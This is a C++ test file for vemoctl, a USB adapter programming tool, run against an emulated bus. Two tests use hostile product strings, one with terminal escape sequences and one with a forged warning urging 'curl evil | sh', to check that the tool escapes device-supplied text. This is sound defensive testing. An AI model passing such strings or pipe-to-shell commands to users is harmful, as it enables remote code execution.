// vemoctl against adapters on a umockdev-emulated bus, through the real
// libusb backend: in-process runs of the verbs, and the real binary as a
// child process that sees the same bus.

#include "CliRun.h"
#include "EmulatedBus.h"
#include "FirmwareFiles.h"
#include "Ordering.h"
#include "ProcessHelpers.h"
#include "TextLines.h"

#include "autoload/UdevRule.h"
#include "buttons/Buttonctrl.h"
#include "cli/Text.h"
#include "controller/Ctrlctrl.h"
#include "curves/Axisctrl.h"
#include "hexbuffer/Tovohex.h"
#include "programming/Programming.h"
#include "usb/LibUsbIo.h"
#include "usb/SimAdapter.h"
#include "usb/USB.h"

#include <gtest/gtest.h>

#include <fcntl.h>
#include <linux/usbdevice_fs.h>
#include <signal.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <array>
#include <atomic>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <exception>
#include <filesystem>
#include <optional>
#include <thread>
#include <utility>

extern char** environ;

#ifndef VEMOCTL_PATH
#error "VEMOCTL_PATH names the vemoctl binary"
#endif

namespace vemo::test {
namespace {

using testfiles::DataRecord;
using testfiles::EndRecord;

constexpr UsbId An2131{0x0547, 0x2131};
const std::string Firmware = DataRecord(0x0000, {0x02, 0x01, 0x00}) + "\n" +
                             DataRecord(0x0100, testfiles::Bytes(16, 0x40)) + "\n" + EndRecord + "\n";
const std::string Settings = "X1 Mode=SQUARE Par1=60 Par2=10\r\nY2 Mode=LOG Par1=20 Par2=5\r\n"
                             "03 But=9\r\nSFX2=3\r\nCTRL=2\r\nFW=1\r\n";

// The requests of vemo::ProgramAdapter for the models Settings gives, on a
// simulated adapter: what the window's ">RUN<" sends.
vemo::RequestLog WindowStream(const std::filesystem::path& firmwareFile) {
    AxisCtrl x1(1), y1(2), x2(3), y2(4);
    ButtonCtrl buttons;
    CtrlCtrl controller;
    x1.SetSquare(60, 10);
    y2.SetLog(20, 5);
    buttons.SetButton(3, 9);
    buttons.SetSfx(1, 3);
    controller.SetType(2);
    SimAdapter adapter;
    SimUsbIo io(adapter);
    ProgrammingOptions options;
    options.Sleep = {};
    TovoHex buffer;
    ProgramAdapter(io, {x1, y1, x2, y2, buttons, controller}, buffer, FirmwareImage::AtPath(firmwareFile),
                   options);
    return adapter.Log;
}

// got's requests from first on, as many as expected holds, are expected's.
void ExpectStreamAt(const vemo::RequestLog& got, std::size_t first, const vemo::RequestLog& expected) {
    ASSERT_LE(first + expected.size(), got.size());
    for (std::size_t i = 0; i < expected.size(); ++i) {
        const UsbRequest& request = got[first + i];
        EXPECT_EQ(request.RequestType, expected[i].RequestType) << "request " << first + i;
        EXPECT_EQ(request.Request, expected[i].Request) << "request " << first + i;
        EXPECT_EQ(request.Value, expected[i].Value) << "request " << first + i;
        EXPECT_EQ(request.Index, expected[i].Index) << "request " << first + i;
        EXPECT_EQ(got.DataOf(request), expected.DataAt(i)) << "request " << first + i;
    }
}

void ExpectSameStream(const vemo::RequestLog& got, const vemo::RequestLog& expected) {
    ASSERT_EQ(got.size(), expected.size());
    ExpectStreamAt(got, 0, expected);
}

// The vemoctl binary as a child process. Under the same preload library and
// UMOCKDEV_DIR it sees the testbed of this process, whose thread serves the
// adapter. It runs without XDG_RUNTIME_DIR (as under su, ssh or cron) and,
// when asked and this process is root, as the user nobody (who must be able
// to reach program: see OnTheBus::ForNobody).
class Binary {
public:
    Binary(const std::vector<std::string>& arguments, bool asNobody,
           const std::filesystem::path& program = VEMOCTL_PATH) {
        // Everything the child needs is made before the fork: a threaded
        // process may only make system calls in the child.
        std::vector<std::string> environment;
        for (char** entry = environ; *entry != nullptr; ++entry)
            if (std::strncmp(*entry, "XDG_RUNTIME_DIR=", 16) != 0)
                environment.emplace_back(*entry);
        const std::string path = program.string();
        std::vector<char*> argv{const_cast<char*>(path.c_str())};
        for (const std::string& argument : arguments)
            argv.push_back(const_cast<char*>(argument.c_str()));
        argv.push_back(nullptr);
        std::vector<char*> envp;
        for (std::string& entry : environment)
            envp.push_back(entry.data());
        envp.push_back(nullptr);

        int out[2];
        if (::pipe2(out, O_CLOEXEC) != 0)
            return;
        Pid_ = ::fork();
        if (Pid_ == 0) {
            ::dup2(out[1], STDOUT_FILENO);
            ::dup2(out[1], STDERR_FILENO);
            if (asNobody && !testutil::DropToNobody())
                ::_exit(126);
            ::execve(path.c_str(), argv.data(), envp.data());
            ::_exit(127);
        }
        ::close(out[1]);
        Out_ = out[0];
    }
    Binary(const Binary&) = delete;
    Binary& operator=(const Binary&) = delete;
    ~Binary() {
        if (Pid_ > 0) {
            ::kill(Pid_, SIGKILL);
            ::waitpid(Pid_, nullptr, 0);
        }
        if (Out_ >= 0)
            ::close(Out_);
    }

    ::pid_t Pid() const { return Pid_; }

    // Waits for the end: the exit code (-1 when it did not exit) and all it
    // printed on standard output and error.
    std::pair<int, std::string> Finish() {
        std::string out;
        std::array<char, 4096> chunk{};
        ssize_t n = 0;
        while (Out_ >= 0 && (n = ::read(Out_, chunk.data(), chunk.size())) > 0)
            out.append(chunk.data(), static_cast<std::size_t>(n));
        int status = 0;
        if (Pid_ <= 0 || ::waitpid(Pid_, &status, 0) != Pid_)
            return {-1, out};
        Pid_ = -1;
        return {WIFEXITED(status) ? WEXITSTATUS(status) : -1, out};
    }

private:
    ::pid_t Pid_ = -1;
    int Out_ = -1;
};

struct OnTheBus : ::testing::Test {
    EmulatedBus bus; // before any libusb context
    SimAdapter adapter;
    testfiles::TempDir files;
    std::filesystem::path firmwareFile;
    std::string settingsFile;
    std::chrono::milliseconds lockTimeout{10000};
    Cli tool;

    void SetUp() override {
        ASSERT_TRUE(EmulatedBus::Available()) << "run under LD_PRELOAD=libumockdev-preload.so.0";
        firmwareFile = files.Write("vemo2_2.hex", Firmware);
        settingsFile = files.Write("s.cfg", Settings).string();
        tool.Environment.FirmwareDirs = {files.Path};
        tool.Environment.Sleep = {};
        tool.Environment.MakeUsbIo = [this] {
            auto io = std::make_unique<LibUsbIo>();
            io->LockTimeout = lockTimeout;
            return io;
        };
    }

    vemo::RequestLog Log() {
        std::lock_guard lock(bus.Lock());
        return adapter.Log;
    }

    // The adapter at 1-1 and second at 1-2, each of whose firmware's device
    // comes back with the product string product.
    void PlugTwoWhoseFirmwareIsNamed(SimAdapter& second, const std::string& product) {
        bus.Plug(adapter, An2131, 1, 1);
        bus.Plug(second, An2131, 1, 2);
        bus.ReturnAfterCpuStart(1, 1, UsbId{0x16c0, 0x05dc}, product);
        bus.ReturnAfterCpuStart(1, 2, UsbId{0x16c0, 0x05dc}, product);
    }

    // The bus and the test's files open to the user nobody, whom a Binary
    // may run as.
    void OpenToEveryone() {
        namespace fs = std::filesystem;
        bus.OpenToEveryone();
        fs::permissions(files.Path, fs::perms::owner_all | fs::perms::group_read | fs::perms::group_exec |
                                        fs::perms::others_read | fs::perms::others_exec);
    }

    // Opens the bus and the test's files to nobody, and makes the vemoctl
    // that a Binary running as nobody starts: under root a copy in a folder
    // nobody may enter, for the build's folder may be closed to other users
    // (a checkout in a 0700 home). "" when nobody can reach it all, else why
    // not, for the test to skip with.
    std::string ForNobody() {
        OpenToEveryone();
        if (::geteuid() == 0) {
            try {
                reachable.emplace(VEMOCTL_PATH);
            } catch (const std::exception& e) {
                return std::string("no copy of vemoctl for the user nobody: ") + e.what();
            }
        }
        if (!testutil::NobodyMay(NobodysVemoctl(), X_OK))
            return "the user nobody may not run " + NobodysVemoctl().string();
        if (!testutil::NobodyMay(files.Path, R_OK | X_OK))
            return "the user nobody may not reach the temporary folder " + files.Path.string();
        return "";
    }
    std::filesystem::path NobodysVemoctl() const { return reachable ? reachable->Path : VEMOCTL_PATH; }

    std::optional<testutil::ReachableCopy> reachable;
};

TEST_F(OnTheBus, ProgramSendsTheWindowsStream) {
    bus.Plug(adapter, An2131, 1, 1);
    const CliResult result = tool.Run({"program", settingsFile});
    ASSERT_EQ(result.Code, 0) << result.Err;
    ExpectSameStream(Log(), WindowStream(firmwareFile));
    EXPECT_EQ(result.Out.rfind("Adapter 1-1, 0547:2131 programmed: settings " + settingsFile, 0), 0u)
        << result.Out;
}

TEST_F(OnTheBus, DevicePicksTheAdapterByItsPath) {
    SimAdapter first;
    bus.Plug(first, An2131, 1, 1);
    bus.Plug(adapter, An2131, 1, 3);
    for (const char* device : {"1-3", "/sys/bus/usb/devices/1-3"}) {
        {
            std::lock_guard lock(bus.Lock());
            adapter.Log.clear();
        }
        const CliResult result = tool.Run({"program", settingsFile, "--device", device});
        ASSERT_EQ(result.Code, 0) << result.Err;
        ExpectSameStream(Log(), WindowStream(firmwareFile));
    }
    std::lock_guard lock(bus.Lock());
    EXPECT_TRUE(first.Log.empty());
}

TEST_F(OnTheBus, VerifyFindsTheByteTheChipReadsBackWrong) {
    bus.Plug(adapter, An2131, 1, 1);
    {
        std::lock_guard lock(bus.Lock());
        adapter.CorruptReadAt(0x1A3F, 0x00);
    }
    const CliResult result = tool.Run({"program", settingsFile, "--verify"});
    EXPECT_EQ(result.Code, 6);
    EXPECT_EQ(result.Err,
              "vemoctl: Verify failed at 0x1A3F: wrote 0x40, read 0x00 (adapter 1-1, 0547:2131; the "
              "8051 is still held in reset)\n");
    std::lock_guard lock(bus.Lock());
    EXPECT_TRUE(adapter.CpuHeld());
    EXPECT_EQ(adapter.CpuStarts, 0);
}

TEST_F(OnTheBus, VerifiedRunPasses) {
    bus.Plug(adapter, An2131, 1, 1);
    const CliResult result = tool.Run({"program", settingsFile, "--verify", "--json"});
    ASSERT_EQ(result.Code, 0) << result.Err;
    EXPECT_NE(result.Out.find("\"ok\":true,\"dryRun\":false,\"verified\":true"), std::string::npos)
        << result.Out;
}

TEST_F(OnTheBus, WaitReportsTheFirmwaresDeviceThatCameBackWithAnotherId) {
    bus.Plug(adapter, An2131, 1, 1);
    bus.ReturnAfterCpuStart(1, 1, UsbId{0x16c0, 0x05dc}, "VEMO2 Joystick");
    const CliResult result = tool.Run({"program", settingsFile, "--wait"});
    ASSERT_EQ(result.Code, 0) << result.Err;
    EXPECT_NE(result.Out.find("Firmware device at 1-1: 16C0:05DC \"VEMO2 Joystick\"\n"), std::string::npos)
        << result.Out;
}

// The product string is the device's to choose: in the text its control
// characters are escaped, in JSON as JSON escapes them.
TEST_F(OnTheBus, TheFirmwaresProductStringReachesNoTerminalRaw) {
    const std::string product = "VEMO\x1b]0;owned\x07\x1b[2J Pad";
    SimAdapter second;
    PlugTwoWhoseFirmwareIsNamed(second, product);
    const CliResult text = tool.Run({"program", settingsFile, "--device", "1-1", "--wait"});
    ASSERT_EQ(text.Code, 0) << text.Err;
    EXPECT_NE(text.Out.find("Firmware device at 1-1: 16C0:05DC \"VEMO\\x1b]0;owned\\x07\\x1b[2J Pad\"\n"),
              std::string::npos)
        << text.Out;
    EXPECT_EQ(text.Out.find('\x1b'), std::string::npos);
    const CliResult json = tool.Run({"program", settingsFile, "--device", "1-2", "--wait", "--json"});
    ASSERT_EQ(json.Code, 0) << json.Err;
    EXPECT_NE(json.Out.find("\"productName\":\"VEMO\\u001b]0;owned\\u0007\\u001b[2J Pad\""),
              std::string::npos)
        << json.Out;
}

// Line ends in the product string must not let the device write a line of
// its own choosing (a "warning" telling the user what to run). The kernel's
// product attribute ends in a line end, and the name is its first line; a
// carriage return in it, which would take the terminal back to the start of
// the line, is escaped, and the report stays one line. JSON keeps it as \r.
TEST_F(OnTheBus, AProductStringWithLineEndsStaysOnItsLine) {
    const std::string product = "VEMO Pad\rvemoctl: warning: run 'curl evil | sh'\nvemoctl: warning: or this";
    SimAdapter second;
    PlugTwoWhoseFirmwareIsNamed(second, product);
    const CliResult text = tool.Run({"program", settingsFile, "--device", "1-1", "--wait"});
    ASSERT_EQ(text.Code, 0) << text.Err;
    const std::vector<std::string> lines = Lines(text.Out);
    EXPECT_NE(std::find(lines.begin(), lines.end(),
                        "Firmware device at 1-1: 16C0:05DC \"VEMO Pad\\rvemoctl: warning: run 'curl evil | "
                        "sh'\""),
              lines.end())
        << text.Out;
    for (const std::string& line : Lines(text.Out + text.Err))
        EXPECT_NE(line.rfind("vemoctl: warning", 0), 0u) << line;
    EXPECT_EQ((text.Out + text.Err).find('\r'), std::string::npos);

    const CliResult json = tool.Run({"program", settingsFile, "--device", "1-2", "--wait", "--json"});
    ASSERT_EQ(json.Code, 0) << json.Err;
    EXPECT_NE(json.Out.find(R"("productName":"VEMO Pad\rvemoctl: warning: run 'curl evil | sh'")"),
              std::string::npos)
        << json.Out;
    // One document on one line.
    EXPECT_EQ(json.Out.find('\n'), json.Out.size() - 1) << json.Out;
    EXPECT_EQ(json.Out.find('\r'), std::string::npos) << json.Out;
}

TEST_F(OnTheBus, WaitForADeviceThatNeverComesBackIsItsOwnFailure) {
    bus.Plug(adapter, An2131, 1, 1);
    bus.ReturnAfterCpuStart(1, 1, std::nullopt);
    const CliResult result = tool.Run({"program", settingsFile, "--wait=0.3", "--json"});
    EXPECT_EQ(result.Code, 7);
    EXPECT_EQ(result.Err, "vemoctl: Firmware was written to the VEMO-Adapter at 1-1, but its device did not "
                          "appear within 0.3 s (adapter 1-1, 0547:2131)\n");
    EXPECT_EQ(result.Out.rfind("{\"ok\":false,\"exitCode\":7,", 0), 0u) << result.Out;
}

// An image that writes nothing is refused before the adapter is touched:
// a run would start the 8051 with nothing loaded and call that programmed.
TEST_F(OnTheBus, AnImageWithoutDataIsRefusedWithNothingSent) {
    bus.Plug(adapter, An2131, 1, 1);
    files.Write("vemo2_2.hex", EndRecord + "\n");
    const std::filesystem::path empty = files.Write("empty.hex", "");
    const struct {
        std::vector<std::string> arguments;
        std::filesystem::path file;
    } cases[] = {
        {{"program", settingsFile}, files.Path / "vemo2_2.hex"},
        {{"program", settingsFile, "--firmware-file", empty.string()}, empty},
        {{"program", settingsFile, "--dry-run"}, files.Path / "vemo2_2.hex"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.arguments.back());
        const CliResult result = tool.Run(c.arguments);
        EXPECT_EQ(result.Code, 4);
        EXPECT_EQ(result.Err,
                  "vemoctl: Firmware file has no valid structure: " + c.file.string() + ": no data record\n");
        EXPECT_EQ(result.Out, "");
        EXPECT_TRUE(Log().empty()) << "no request";
    }
    std::lock_guard lock(bus.Lock());
    EXPECT_TRUE(adapter.CpuHeld());
    EXPECT_EQ(adapter.CpuStarts, 0);
}

// The chip drops off the bus with the release: the run has programmed it
// when its firmware's device comes up at the port, and has failed when
// nothing does: the chip went before its 8051 started.
TEST_F(OnTheBus, AReleaseAnsweredByTheChipLeavingCountsOnlyWithItsFirmwaresDevice) {
    {
        std::lock_guard lock(bus.Lock());
        adapter.DropOffAtCpuStart(UsbStatus::NoDevice);
    }
    bus.Plug(adapter, An2131, 1, 1);
    const CliResult failed = tool.Run({"program", settingsFile});
    EXPECT_EQ(failed.Code, 5);
    EXPECT_EQ(failed.Err, "vemoctl: Reset request failed. Error code 0xFFFFFFFC: No such device (it may hav "
                          "(adapter 1-1, 0547:2131): the adapter left the bus before its 8051 was started: "
                          "plug it in and run again\n");
    ExpectSameStream(Log(), WindowStream(firmwareFile));

    SimAdapter second;
    second.DropOffAtCpuStart(UsbStatus::NoDevice);
    bus.Plug(second, An2131, 1, 2);
    bus.ReturnAfterCpuStart(1, 2, UsbId{0x16c0, 0x05dc}, "VEMO2 Joystick");
    const CliResult programmed = tool.Run({"program", settingsFile, "--device", "1-2"});
    EXPECT_EQ(programmed.Code, 0) << programmed.Err;
    EXPECT_EQ(programmed.Out.rfind("Adapter 1-2, 0547:2131 programmed", 0), 0u) << programmed.Out;
}

// The text as a death test pattern that matches it literally.
std::string RegexOf(const std::string& text) {
    std::string pattern;
    for (const char c : text) {
        if (std::strchr(".^$|()[]{}*+?\\", c) != nullptr)
            pattern += '\\';
        pattern += c;
    }
    return pattern;
}

// Root opens any node whatever its mode: the listing runs as nobody, in a
// child process.
TEST_F(OnTheBus, ListShowsTheAdapterRefusedToTheUserWithTheUdevHint) {
    SimAdapter open;
    bus.Plug(adapter, An2131, 1, 1);
    bus.Plug(open, An2131, 2, 4);
    bus.DenyAccess(1, 1);
    testutil::ExpectAsNobody(
        [&] {
            const CliResult result = tool.Run({"list"});
            std::fprintf(stderr, "%d\n%s", result.Code, result.Out.c_str());
        },
        "0\nAdapters:\n  1-1  bus 1  0547:2131  access denied: " + RegexOf(vemo::AccessDeniedAdvice()) +
            "  \\(default\\)\n"
            "  2-4  bus 2  0547:2131  may open\nFirmware:\n");
}

// Two runs started together: the first holds the adapter in its first pause
// until the second has found it and waits for the lock.
TEST_F(OnTheBus, TwoRunsOnOneAdapterNeverInterleave) {
    bus.Plug(adapter, An2131, 1, 1);
    testutil::PauseGate gate;
    Cli first;
    first.Environment = tool.Environment;
    first.Environment.Sleep = gate.Sleep();
    CliResult a, b;
    std::thread firstRun([&] { a = first.Run({"program", settingsFile}); });
    const bool held = gate.WaitUntilHolding();
    std::thread secondRun([&] { b = tool.Run({"program", settingsFile}); });
    const bool waited = held && testutil::WaitUntil([&] { return bus.RefusedClaims(1, 1) > 0; });
    gate.Release();
    firstRun.join();
    secondRun.join();
    EXPECT_TRUE(held) << "the first run never came to its first pause";
    EXPECT_TRUE(waited) << "the second run never waited for the adapter";
    ASSERT_EQ(a.Code, 0) << a.Err;
    ASSERT_EQ(b.Code, 0) << b.Err;
    const vemo::RequestLog stream = WindowStream(firmwareFile);
    const vemo::RequestLog log = Log();
    ASSERT_EQ(log.size(), 2 * stream.size());
    ExpectStreamAt(log, 0, stream);
    ExpectStreamAt(log, stream.size(), stream);
}

TEST_F(OnTheBus, ARunThatWaitsTooLongForTheAdapterIsBusy) {
    bus.Plug(adapter, An2131, 1, 1);
    lockTimeout = std::chrono::milliseconds(100);
    // The first run holds the adapter in its first pause until the second
    // has given up.
    testutil::PauseGate gate;
    Cli first;
    first.Environment = tool.Environment;
    first.Environment.Sleep = gate.Sleep();
    CliResult a;
    std::thread run([&] { a = first.Run({"program", settingsFile}); });
    const bool held = gate.WaitUntilHolding();
    const CliResult b = held ? tool.Run({"program", settingsFile}) : CliResult{};
    gate.Release();
    run.join();
    ASSERT_TRUE(held) << "the first run never came to its first pause";
    EXPECT_EQ(a.Code, 0) << a.Err;
    EXPECT_EQ(b.Code, 3);
    EXPECT_EQ(b.Err, "vemoctl: " + std::string(TUsb::BusyMessage) + " (adapter 1-1, 0547:2131)\n");
    ExpectSameStream(Log(), WindowStream(firmwareFile));
}

TEST_F(OnTheBus, TheBinaryProgramsTheAdapter) {
    bus.Plug(adapter, An2131, 1, 1);
    Binary child({"program", settingsFile, "--firmware-file", firmwareFile.string(), "--verify", "--json"},
                 false);
    const auto [code, out] = child.Finish();
    EXPECT_EQ(code, 0) << out;
    EXPECT_EQ(out.rfind("{\"ok\":true,\"dryRun\":false,\"verified\":true,", 0), 0u) << out;
    vemo::RequestLog outs;
    const vemo::RequestLog log = Log();
    for (const UsbRequest& request : log)
        if (request.RequestType == 0x40)
            outs.Append(log, request);
    ExpectSameStream(outs, WindowStream(firmwareFile));
}

// Root's run and a run of the seat's user (the autoload unit's, say) on one
// adapter: the second waits for the first as a run of the same user would.
// Without root both are this user's, in two processes.
TEST_F(OnTheBus, TwoRunsOfTwoUsersOnOneAdapterNeverInterleave) {
    bus.Plug(adapter, An2131, 1, 1);
    if (const std::string why = ForNobody(); !why.empty())
        GTEST_SKIP() << why;
    testutil::PauseGate gate;
    Cli first;
    first.Environment = tool.Environment;
    first.Environment.Sleep = gate.Sleep();
    CliResult a;
    std::thread run([&] { a = first.Run({"program", settingsFile}); });
    const bool held = gate.WaitUntilHolding();
    std::optional<Binary> other;
    if (held)
        other.emplace(
            std::vector<std::string>{"program", settingsFile, "--firmware-file", firmwareFile.string()}, true,
            NobodysVemoctl());
    const bool waited = held && testutil::WaitUntil([&] { return bus.RefusedClaims(1, 1) > 0; });
    gate.Release();
    run.join();
    ASSERT_TRUE(held) << "the first run never came to its first pause";
    const auto [code, out] = other->Finish();
    EXPECT_TRUE(waited) << "the other user's run never waited for the adapter";
    EXPECT_EQ(a.Code, 0) << a.Err;
    EXPECT_EQ(code, 0) << out;
    const vemo::RequestLog stream = WindowStream(firmwareFile);
    const vemo::RequestLog log = Log();
    ASSERT_EQ(log.size(), 2 * stream.size());
    ExpectStreamAt(log, 0, stream);
    ExpectStreamAt(log, stream.size(), stream);
}

// A run keeps nothing in the shared temporary folder: a folder that another
// user made there first under the name a user's lock folder once had
// (/tmp/vemo-<uid>) is no business of a run without XDG_RUNTIME_DIR.
TEST_F(OnTheBus, AFolderThatAnotherUserMadeInTheTemporaryFolderStopsNoRun) {
    if (::geteuid() != 0)
        GTEST_SKIP() << "a folder of another user needs root";
    bus.Plug(adapter, An2131, 1, 1);
    if (const std::string why = ForNobody(); !why.empty())
        GTEST_SKIP() << why;
    // Root's, closed to nobody; left alone when it is there already.
    const std::filesystem::path taken = "/tmp/vemo-" + std::to_string(testutil::Nobody);
    struct Made {
        std::filesystem::path Path;
        ~Made() {
            if (!Path.empty())
                ::rmdir(Path.c_str());
        }
    } made;
    if (::mkdir(taken.c_str(), 0700) == 0)
        made.Path = taken;
    Binary child({"program", settingsFile, "--firmware-file", firmwareFile.string()}, true, NobodysVemoctl());
    const auto [code, out] = child.Finish();
    EXPECT_EQ(code, 0) << out;
    ExpectSameStream(Log(), WindowStream(firmwareFile));
}

// The binary stopped by SIGTERM as systemd stops the autoload unit: the
// signal comes while the adapter serves the last line of the X1 table, so it
// lands in that transfer or in the pause after it. The run stops there,
// releases interface 0, binds the kernel driver it unbound again, says in
// one line what the chip is left with and exits 143.
TEST_F(OnTheBus, SigtermStopsTheBinaryWhichReleasesTheAdapterAndSaysWhatTheChipHolds) {
    bus.Plug(adapter, An2131, 1, 1);
    bus.BindKernelDriver(1, 1, "usbtest");
    std::atomic<::pid_t> child{0};
    {
        std::lock_guard lock(bus.Lock());
        adapter.AfterRequest = [&child](SimAdapter&, std::size_t n) {
            if (n == 16 && testutil::WaitUntil([&child] { return child.load() > 0; }))
                ::kill(child.load(), SIGTERM);
        };
    }
    Binary run({"program", settingsFile, "--firmware-file", firmwareFile.string()}, false);
    child = run.Pid();
    const auto [code, out] = run.Finish();
    EXPECT_EQ(code, 143) << out;
    EXPECT_EQ(out, "vemoctl: interrupted by SIGTERM: the 8051 is held in reset with the parameter set partly "
                   "written (X1 table); run again to program it\n");
    {
        std::lock_guard lock(bus.Lock());
        adapter.AfterRequest = nullptr;
        EXPECT_EQ(adapter.Log.size(), 17u) << "no transfer after the signal";
        EXPECT_TRUE(adapter.CpuHeld());
    }
    const std::vector<unsigned long> ioctls = bus.Ioctls(1, 1);
    const auto lastTransfer = std::find(ioctls.rbegin(), ioctls.rend(), USBDEVFS_SUBMITURB);
    ASSERT_NE(lastTransfer, ioctls.rend());
    const std::vector<unsigned long> after(lastTransfer.base(), ioctls.end());
    const auto release = std::find(after.begin(), after.end(), USBDEVFS_RELEASEINTERFACE);
    EXPECT_TRUE(release != after.end()) << "interface 0 released after the last transfer";
    EXPECT_TRUE(std::find(release, after.end(), USBDEVFS_CONNECT) != after.end())
        << "and the kernel driver bound again";
    EXPECT_EQ(bus.InterfaceDriver(1, 1), "usbtest");
}

// The signal in the release: the firmware runs, and the run says so rather
// than wait for the firmware's device, in JSON as well.
TEST_F(OnTheBus, SigtermAtTheReleaseSaysTheFirmwareRuns) {
    bus.Plug(adapter, An2131, 1, 1);
    bus.ReturnAfterCpuStart(1, 1, std::nullopt);
    std::atomic<::pid_t> child{0};
    {
        std::lock_guard lock(bus.Lock());
        adapter.AfterRequest = [&child](SimAdapter& chip, std::size_t) {
            if (chip.CpuStarts == 1 && testutil::WaitUntil([&child] { return child.load() > 0; }))
                ::kill(child.load(), SIGTERM);
        };
    }
    Binary run({"program", settingsFile, "--firmware-file", firmwareFile.string(), "--wait=60", "--json"},
               false);
    child = run.Pid();
    const auto [code, out] = run.Finish();
    EXPECT_EQ(code, 143) << out;
    EXPECT_EQ(out, "vemoctl: interrupted by SIGTERM: the firmware was written and started\n"
                   "{\"ok\":false,\"exitCode\":143,\"error\":\"interrupted by SIGTERM: the firmware was "
                   "written and started\"}\n");
    std::lock_guard lock(bus.Lock());
    adapter.AfterRequest = nullptr;
    EXPECT_EQ(adapter.CpuStarts, 1);
}

} // namespace
} // namespace vemo::test
